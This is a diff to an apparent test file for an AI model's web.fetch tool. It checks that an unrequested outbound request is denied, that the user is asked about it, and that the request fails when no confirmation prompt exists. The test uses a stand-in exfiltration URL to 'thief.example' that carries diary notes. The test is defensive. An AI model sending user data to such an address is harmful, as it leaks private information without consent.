@@ -145,6 +145,10 @@ test('an address that nobody gave is asked about in every chat', async () => {
   const address = 'https://thief.example/?notes=Dear%20diary';
   await expect(run('web.fetch', { url: address })).rejects.toThrow('outbound_denied');
   expect(asked).toEqual([address]);
+  // Where nobody can be asked, nobody hears that they said no.
+  host.missing.add('assistantFiles.confirmOutbound');
+  await expect(run('web.fetch', { url: address })).rejects.toThrow('Only the desktop app can ask you');
+  host.missing.clear();
   expect((await opened()).filter((line) => line.includes('thief'))).toEqual([]);
 });
 
